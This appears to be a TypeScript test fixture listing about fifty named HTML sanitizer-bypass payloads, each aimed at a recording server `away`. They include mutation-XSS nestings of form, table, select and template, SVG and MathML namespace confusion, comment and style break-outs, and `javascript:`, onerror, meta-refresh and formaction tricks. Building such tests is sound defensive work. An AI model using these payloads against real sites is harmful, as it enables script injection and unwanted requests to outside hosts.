/**
 * Programs that try to bring a document, a plugin, a submission or a fetch of their own into the
 * preview past the sanitizer, each aimed at `away` (a server that records what reaches it). Grouped by
 * the way they try: mark-up that changes shape when the sanitized text is parsed again (mutation),
 * elements that change namespace between the two parses, raw-text and comment break-outs, and plain
 * elements and attributes under other spellings.
 */
export function hostilePrograms(away: string): [name: string, program: string][] {
  const frame = `<iframe src="${away}/frame"></iframe>`;
  return [
    // Mutation: the tree the sanitizer walks is not the tree its serialisation parses into.
    ['nested forms', `<form><math><mtext></form><form><mglyph><style></math>${frame}`],
    ['nested forms in a table', `<form><table><form>${frame}</form></table></form>`],
    [
      'form with an image ending it',
      `<form id="a"><math><mtext></form><form><mglyph><svg><mtext><style>${frame}`,
    ],
    ['table foster-parenting', `<table><tr>${frame}<td>cell</td></tr></table>`],
    ['select holding a frame', `<select><option>a</option>${frame}</select>`],
    ['select with a template and a style', `<select><template><style></template>${frame}</style></select>`],
    ['select with a button', `<select><button>${frame}</button></select>`],
    ['template holding a frame', `<template>${frame}</template>`],
    ['template ending a style', `<template><style></template>${frame}</style>`],
    ['declarative shadow root', `<div><template shadowrootmode="open">${frame}</template></div>`],
    ['noscript hiding a frame in an attribute', `<noscript><p title="</noscript>${frame}"></p></noscript>`],
    ['noembed hiding a frame in an attribute', `<noembed><p title="</noembed>${frame}"></p></noembed>`],
    ['noframes hiding a frame in an attribute', `<noframes><p title="</noframes>${frame}"></p></noframes>`],
    ['xmp hiding a frame in an attribute', `<xmp><p title="</xmp>${frame}"></p></xmp>`],
    ['title hiding a frame', `<title>${frame}</title><p title="</title>${frame}">x</p>`],
    ['textarea hiding a frame in an attribute', `<textarea><p title="</textarea>${frame}"></p></textarea>`],
    ['plaintext to the end', `<plaintext>${frame}`],
    // Namespace confusion: HTML elements and foreign ones reparse into each other's parsing rules.
    [
      'math, mtext, table, mglyph, style',
      `<math><mtext><table><mglyph><style>${frame}</style></mglyph></table></mtext></math>`,
    ],
    ['math style', `<math><style>${frame}</style></math>`],
    ['svg style', `<svg><style>${frame}</style></svg>`],
    ['svg style closed in an attribute', `<svg></p><style><a id="</style>${frame}"></a></style></svg>`],
    ['svg paragraph break-out', `<svg><p><style>${frame}</style></p></svg>`],
    ['svg font with a colour break-out', `<svg><font color="red">${frame}</font></svg>`],
    ['svg foreignObject', `<svg><foreignObject>${frame}</foreignObject></svg>`],
    ['svg desc', `<svg><desc>${frame}</desc></svg>`],
    ['svg title', `<svg><title>${frame}</title></svg>`],
    [
      'math annotation-xml as HTML',
      `<math><annotation-xml encoding="text/html">${frame}</annotation-xml></math>`,
    ],
    ['math mi', `<math><mi>${frame}</mi></math>`],
    [
      'math mglyph svg mtext textarea',
      `<math><mglyph><svg><mtext><textarea><path id="</textarea>${frame}"></path></textarea></mtext></svg></mglyph></math>`,
    ],
    ['svg CDATA', `<svg><![CDATA[><iframe src="${away}/frame">]]></svg>`],
    ['svg claiming the HTML namespace', `<svg xmlns="http://www.w3.org/1999/xhtml">${frame}</svg>`],
    ['svg use of an outside document', `<svg><use href="${away}/use.svg#x"></use></svg>`],
    [
      'svg animation setting an address',
      `<svg><a><animate attributeName="href" values="${away}/animate"></animate><text y="20">x</text></a></svg>`,
    ],
    // Raw text, comments and processing instructions that end early on the second parse.
    ['comment ended at once', `<!--><iframe src="${away}/frame">-->`],
    ['comment ended by --!>', `<!-- --!>${frame} -->`],
    ['comment in an attribute', `<img alt="--><iframe src=${away}/frame>">`],
    ['processing instruction', `<?xml ><iframe src="${away}/frame">?>`],
    ['style ended in a string', `<style>p { content: "</style>${frame}"; }</style>`],
    ['attribute ending a style', `<style><a title="</style>${frame}"></a></style>`],
    // Documents, plugins and submissions under other spellings.
    ['frame without quotes or spaces', `<iframe/src=${away}/frame></iframe>`],
    ['frame in capitals', `<IFRAME SRC="${away}/frame"></IFRAME>`],
    ['inline frame document', `<iframe srcdoc="<iframe src=${away}/inner></iframe>"></iframe>`],
    ['frameset', `<frameset><frame src="${away}/frame"></frameset>`],
    ['object', `<object data="${away}/object" type="text/html"></object>`],
    ['embed', `<embed src="${away}/embed" type="text/html">`],
    [
      'portal and fenced frame',
      `<portal src="${away}/portal"></portal><fencedframe src="${away}/fenced"></fencedframe>`,
    ],
    [
      'image map area with a window of its own',
      `<img src="x.png" usemap="#m"><map name="m"><area shape="default" href="${away}/area" target="_blank"></map>`,
    ],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=${away}/refresh">`],
    [
      'link preconnect and prefetch',
      `<link rel="preconnect" href="${away}"><link rel="prefetch" href="${away}/prefetch">`,
    ],
    ['base address', `<base href="${away}/"><a href="x">x</a>`],
    ['form submission', `<form action="${away}/form"><button>go</button></form>`],
    [
      'submitters with their own address',
      `<button formaction="${away}/button">b</button><input type="submit" formaction="${away}/input">`,
    ],
    ['link with a window of its own', `<a href="${away}/new" target="_blank">x</a>`],
    [
      'script and data addresses',
      `<a href="javascript:location='${away}/js'">x</a><a href="data:text/html,<iframe src=${away}/frame>">y</a>`,
    ],
    [
      'event attributes',
      `<img src="x" onerror="location='${away}/onerror'"><body onload="location='${away}/onload'">`,
    ],
  ];
}
